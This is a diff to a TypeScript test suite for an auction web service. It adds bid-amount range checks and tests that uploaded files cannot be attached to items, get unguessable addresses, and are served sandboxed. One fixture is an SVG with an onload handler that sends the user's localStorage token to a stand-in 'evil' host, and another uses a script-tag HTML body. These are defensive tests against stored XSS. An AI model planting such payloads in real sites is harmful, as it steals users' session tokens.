@@ -149,6 +149,9 @@ describe('bidSend', () => {
       ['abc', 1, /无效/],
       [null, 1, /无效/],
       [first + 10 * inc + 0.001, 1, /两位小数/],
+      [1e26, 1, /超出范围/],
+      ['1e26', 1, /无效|超出范围/],
+      [12345678901234567.89, 1, /超出范围/],
     ]
     for (const [amount, code, msg] of cases) {
       const r = await send('zhangsan', item!.itemId, amount)
@@ -208,6 +211,58 @@ describe('files', () => {
     expect(saved).toMatchObject({ userOwner: 'zhangsan', attachName: 'p.png' })
     expect((await postJson(s.url, `/file/delete/${saved.infoId}`, undefined, { tokenId: li })).body.code).toBe('1')
     expect((await postJson(s.url, `/file/delete/${saved.infoId}`, undefined, { tokenId: zhang })).body.code).toBe('0')
+  })
+})
+
+describe('files of items', () => {
+  const svg = '<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil/\'+localStorage.tokenId)"/>'
+  const upload = async (token: string) => {
+    const form = new FormData()
+    form.append('fileType', 'image')
+    form.append('files', new Blob([svg], { type: 'image/svg+xml' }), 'x.svg')
+    return (await call(s.url, '/file/upload', { method: 'POST', body: form, headers: { tokenId: token } })).body.data.attachUrl as string
+  }
+  const itemFiles = async (token: string) => (await call(s.url, '/bid/item/selectItemInfo/2001?type=3', { headers: { tokenId: token } })).body.data.itemFiles as { attachUrl: string }[]
+
+  it('a user cannot attach a file to an item, by either service', async () => {
+    const li = await tokenFor(s.url, 'lisi')
+    const attachUrl = await upload(li)
+    for (const type of ['aboutAttach', 'basicImg', 'noticeAttach']) {
+      const saved = await postJson(s.url, '/file/save', { attachName: 'x.svg', attachType: 'svg', attachUrl, objId: '2001', attachFenlei: 'attach', type }, { tokenId: li })
+      expect(saved.body.code).toBe('1')
+    }
+    // a record of the user's own stays the user's: never among the item's files
+    expect((await postJson(s.url, '/file/save', { attachName: 'x.svg', attachUrl, objId: '2001', type: 'basicImg,1' }, { tokenId: li })).body.code).toBe('0')
+    const form = new FormData()
+    form.append('fileType', 'image')
+    form.append('type', 'aboutAttach')
+    form.append('objId', '2001')
+    form.append('file', new Blob([svg], { type: 'image/svg+xml' }), 'y.svg')
+    expect((await call(s.url, '/file/uploadAndSave', { method: 'POST', body: form, headers: { tokenId: li } })).body.code).toBe(0)
+    const files = await itemFiles(await tokenFor(s.url, 'zhangsan'))
+    expect(files.length).toBeGreaterThan(0)
+    expect(files.every((f) => !f.attachUrl.includes(attachUrl.split('/files/')[1]!) && !/y\.svg/.test(JSON.stringify(f)))).toBe(true)
+  })
+
+  it('uploads get addresses nobody can guess, and no file runs as a page', async () => {
+    const li = await tokenFor(s.url, 'lisi')
+    const a = await upload(li)
+    const b = await upload(li)
+    const id = (u: string) => /\/files\/([^.]+)/.exec(u)![1]!
+    expect(id(a)).toMatch(/^[0-9a-f]{32}$/)
+    expect(id(a)).not.toBe(id(b))
+    expect((await fetch(`${s.url}/files/${Number.parseInt(id(a), 16) + 1}.svg`)).status).toBe(404)
+    const got = await fetch(a)
+    expect(got.headers.get('content-security-policy')).toBe('sandbox')
+    expect(got.headers.get('x-content-type-options')).toBe('nosniff')
+  })
+
+  it('the auction house attaches files through the test control', async () => {
+    const res = await postJson(s.url, '/__test/attach', { objId: '2001', name: '', type: 'aboutAttach', body: '<script>1</script>', mime: 'text/html' })
+    expect(res.body.record).toMatchObject({ attachName: '', attachType: '', type: 'aboutAttach' })
+    const files = await itemFiles(await tokenFor(s.url, 'zhangsan'))
+    expect(files.map((f) => f.attachUrl)).toContain(`${s.url}${res.body.record.attachUrl}`)
+    expect((await postJson(s.url, '/__test/attach', { objId: '2001', name: 'a', type: 'userImg', body: '' })).status).toBe(400)
   })
 })
 
